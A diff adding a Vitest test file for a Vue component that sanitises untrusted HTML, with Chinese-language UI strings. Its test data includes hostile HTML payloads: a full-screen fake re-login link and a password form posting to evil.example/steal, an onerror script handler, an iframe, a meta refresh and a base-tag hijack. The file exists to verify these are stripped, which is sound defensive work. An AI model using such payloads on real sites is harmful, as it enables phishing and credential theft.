@@ -1,0 +1,86 @@
+import { mount } from '@vue/test-utils'
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
+import { installFakes, type Fakes } from '../platform/fake'
+import SafeHtml from './SafeHtml.vue'
+
+// happy-dom's DOM defeats the sanitiser library (it then fails closed and shows the markup as text);
+// here it is stood in for by one that removes scripts and handlers, as the library does in a
+// browser. The browser test of the calculator checks the library itself.
+vi.mock('dompurify', () => ({
+  default: { isSupported: true, sanitize: (s: string) => s.replace(/<script\b[\s\S]*?<\/script>/gi, '').replace(/\son\w+="[^"]*"/gi, '') },
+}))
+
+const PAYLOADS = [
+  '<p>计算步骤</p>',
+  '<a href="https://evil.example/login" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;color:#c00;font-size:40px">会话已过期，请点击重新登录</a>',
+  '<style>body{visibility:hidden}</style>',
+  '<form action="https://evil.example/steal" method="post"><p>请输入密码</p><input type="password" name="pw"><button type="submit">登录</button></form>',
+  '<div class="van-overlay" style="position:absolute;inset:0">遮罩</div>',
+  '<img src="x" onerror="window.hacked=1" style="position:fixed;top:0">',
+  '<iframe src="https://evil.example"></iframe><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
+  '<b>合计</b>',
+].join('')
+
+let fakes: Fakes
+beforeEach(() => {
+  fakes = installFakes()
+})
+afterEach(() => {
+  document.body.innerHTML = ''
+})
+
+const show = (html: unknown) => mount(SafeHtml, { props: { html }, attachTo: document.body })
+
+describe('SafeHtml', () => {
+  it('shows hostile formatted text in its box alone: no style, form, control, frame or position survives', () => {
+    const w = show(PAYLOADS)
+    const box = w.get('.safe-html').element
+    expect(box.querySelectorAll('style, form, input, button, iframe, meta, base, link, script')).toHaveLength(0)
+    expect(document.querySelectorAll('style, form, input, button, iframe, meta, base')).toHaveLength(0)
+    for (const el of Array.from(box.querySelectorAll('*'))) {
+      expect(el.getAttribute('style') ?? '').not.toMatch(/position|inset|z-index|width|height|top|visibility|background:/)
+      expect(el.getAttribute('class') ?? '').not.toMatch(/van-/)
+      expect(el.getAttributeNames().filter((n) => n.startsWith('on'))).toEqual([])
+    }
+    expect(box.textContent).toBe('计算步骤会话已过期，请点击重新登录遮罩合计')
+    expect(w.find('a').attributes()).toMatchObject({ href: 'https://evil.example/login', style: 'color: #c00; font-size: 40px', target: '_blank', rel: 'noopener noreferrer' })
+  })
+
+  it('a tap on a link hands the address to the system and keeps the app where it is', async () => {
+    const w = show(PAYLOADS)
+    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
+    w.get('a').element.dispatchEvent(tap)
+    expect(tap.defaultPrevented).toBe(true)
+    expect(fakes.launcher.calls).toEqual([{ kind: 'url', url: 'https://evil.example/login' }])
+  })
+
+  it.each([
+    ['<a href="/Upload/file/a.pdf">附件</a>', [{ kind: 'url', url: 'http://h/Upload/file/a.pdf' }]],
+    ['<a href="Upload/file/a.pdf"><b>附件</b></a>', [{ kind: 'url', url: 'http://h/Upload/file/a.pdf' }]],
+    ['<a href="javascript:alert(1)">脚本</a>', []],
+    ['<a href="#top">顶部</a>', []],
+    ['<a>无址</a>', []],
+  ])('a tap inside %s opens %j', async (html, calls) => {
+    const w = show(html)
+    const target = w.find('b').exists() ? w.get('b') : w.get('a')
+    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
+    target.element.dispatchEvent(tap)
+    expect(tap.defaultPrevented).toBe(true)
+    expect(fakes.launcher.calls).toEqual(calls)
+  })
+
+  it('a tap beside the links does nothing', async () => {
+    const w = show('<p>文字</p><a href="https://example.com">链接</a>')
+    await w.get('p').trigger('click')
+    expect(fakes.launcher.calls).toEqual([])
+  })
+
+  it('keeps colour, alignment, lists, quotes, tables and pictures', () => {
+    const html = '<p style="text-align: center"><font color="#f00">红</font><span style="background-color: #ff0">黄</span></p><ul><li>甲</li></ul><blockquote>引</blockquote><table><tbody><tr><td>格</td></tr></tbody></table><img src="data:image/png;base64,iVBORw0KGgo=">'
+    expect(show(html).get('.safe-html').element.innerHTML).toBe(html)
+  })
+
+  it.each([[null], [undefined], [{ html: '<b>x</b>' }]])('%j shows an empty box', (v) => {
+    expect(show(v).get('.safe-html').element.innerHTML).toBe('')
+  })
+})
